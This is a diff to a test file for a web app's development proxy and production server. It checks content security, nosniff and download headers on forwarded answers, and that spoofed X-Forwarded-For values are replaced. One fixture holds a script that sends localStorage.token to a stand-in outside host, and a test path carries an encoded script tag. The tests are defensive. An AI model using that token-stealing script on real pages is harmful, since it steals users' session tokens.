@@ -39,6 +39,7 @@ const API_PATHS = [
   '/api/1.0/public/live-stream/dev-1',
 ];
 
+const FORWARDED_POLICY = "sandbox; frame-ancestors 'none'";
 const HTML = '<!doctype html><script>fetch("https://elsewhere.example/?t="+localStorage.token)</script>';
 
 describe('which answers are files', () => {
@@ -98,12 +99,26 @@ describe('the development proxy', () => {
       expect(answer.headers, prefix).toMatchObject({
         'content-type': 'text/html',
         'x-content-type-options': 'nosniff',
-        'content-security-policy': 'sandbox',
+        'content-security-policy': FORWARDED_POLICY,
         'content-disposition': 'attachment',
       });
-      const api = { headers: { 'content-type': 'application/json' } as Record<string, string> };
-      server.emit('proxyRes', api, { url: `${prefix}/profile?files=1` });
-      expect(api.headers, prefix).toEqual({ 'content-type': 'application/json' });
+      for (const type of ['application/json', 'text/html', 'image/svg+xml']) {
+        const page = { headers: { 'content-type': type } as Record<string, string> };
+        server.emit('proxyRes', page, { url: `${prefix}/home/bus?files=1` });
+        expect(page.headers, `${prefix} ${type}`).toEqual({
+          'content-type': type,
+          'x-content-type-options': 'nosniff',
+          'content-security-policy': FORWARDED_POLICY,
+        });
+      }
+      // the back end hears of the client's socket, not of what the client claims
+      const upstream = new Map<string, string>();
+      server.emit(
+        'proxyReq',
+        { setHeader: (name: string, value: string) => upstream.set(name, value) },
+        { headers: { 'x-forwarded-for': '203.0.113.9' }, socket: { remoteAddress: '127.0.0.1' } },
+      );
+      expect(upstream.get('x-forwarded-for')).toBe('127.0.0.1');
     }
   });
 });
@@ -112,6 +127,7 @@ describe('the production server', () => {
   let dir: string;
   let backend: Server;
   let app: RunningAppServer;
+  const forwardedFor: string[] = [];
 
   beforeAll(async () => {
     dir = await mkdtemp(join(tmpdir(), 'file-answers-'));
@@ -121,6 +137,7 @@ describe('the production server', () => {
     );
     // a back end that serves whatever was uploaded, as its uploader claimed it
     backend = createServer((req, res) => {
+      forwardedFor.push(String(req.headers['x-forwarded-for']));
       const claimed = new URL(req.url ?? '/', 'http://x').searchParams.get('type') ?? 'text/html';
       res.writeHead(200, { 'Content-Type': claimed, 'X-From': 'backend' });
       res.end(req.url?.includes('json') ? '{"code":0}' : HTML);
@@ -155,21 +172,64 @@ describe('the production server', () => {
             disposition: answer.headers.get('content-disposition'),
           },
           `${prefix} ${type}`,
-        ).toEqual({ nosniff: 'nosniff', policy: 'sandbox', disposition });
+        ).toEqual({ nosniff: 'nosniff', policy: FORWARDED_POLICY, disposition });
         await answer.arrayBuffer();
       }
     }
     for (const path of FILE_PATHS.filter((p) => backendPrefixes.some((b) => p.startsWith(`${b}/`)))) {
       const answer = await fetch(`${app.url}${path}`);
-      expect(answer.headers.get('content-security-policy'), path).toBe('sandbox');
+      expect(answer.headers.get('content-security-policy'), path).toBe(FORWARDED_POLICY);
       await answer.arrayBuffer();
     }
   });
 
-  it('passes an API answer on as it came', async () => {
+  it('passes an API answer on as it came, with only the protection of every forwarded answer', async () => {
     const answer = await fetch(`${app.url}/ctz-api/profiles/json?type=application/json`);
-    expect(answer.headers.get('content-security-policy')).toBeNull();
+    expect(answer.headers.get('content-type')).toBe('application/json');
+    expect(answer.headers.get('content-security-policy')).toBe(FORWARDED_POLICY);
     expect(answer.headers.get('content-disposition')).toBeNull();
     expect(await answer.json()).toEqual({ code: 0 });
+  });
+
+  // [type the back end claims, whether the answer is JSON]
+  const KINDS = [
+    ['text/html; charset=utf-8', false],
+    ['image/svg%2Bxml', false],
+    ['application/json', true],
+  ] as const;
+
+  it.each(backendPrefixes.flatMap((prefix) => KINDS.map(([type, json]) => [prefix, type, json] as const)))(
+    'gives a %s answer of type %s (not a file path) no way to run or be framed',
+    async (prefix, type, json) => {
+      const answer = await fetch(`${app.url}${prefix}/home/bus?type=${type}${json ? '&json' : ''}`, {
+        headers: { accept: 'text/html', 'x-forwarded-for': '203.0.113.9' },
+      });
+      expect(answer.headers.get('x-from')).toBe('backend');
+      expect(answer.headers.get('x-content-type-options')).toBe('nosniff');
+      const policy = answer.headers.get('content-security-policy') ?? '';
+      expect(policy.split(';').map((d) => d.trim())).toEqual(['sandbox', "frame-ancestors 'none'"]);
+      // an API answer is not made a download
+      expect(answer.headers.get('content-disposition')).toBeNull();
+      await answer.arrayBuffer();
+    },
+  );
+
+  it('tells the back end the client’s own address, never one the client made up', async () => {
+    await (
+      await fetch(`${app.url}/ctz-api/echo?json`, { headers: { 'x-forwarded-for': '203.0.113.9' } })
+    ).text();
+    expect(forwardedFor.at(-1)).toBe('127.0.0.1');
+  });
+
+  it.each([
+    '/web/home/bus?lat=%3Cscript%3E',
+    '/eid/login-sso/morlen-app',
+    '/weather/data/2.5/weather',
+    '/__control/otp?phone=0912345678',
+  ])('forwards no host the app never calls at its own origin: %s is a page of the app', async (path) => {
+    const answer = await fetch(`${app.url}${path}`, { headers: { accept: 'text/html' } });
+    expect(answer.headers.get('x-from')).toBeNull();
+    expect(answer.headers.get('content-security-policy')).toBe("default-src 'self'; frame-ancestors 'none'");
+    expect(await answer.text()).toContain('<html>');
   });
 });
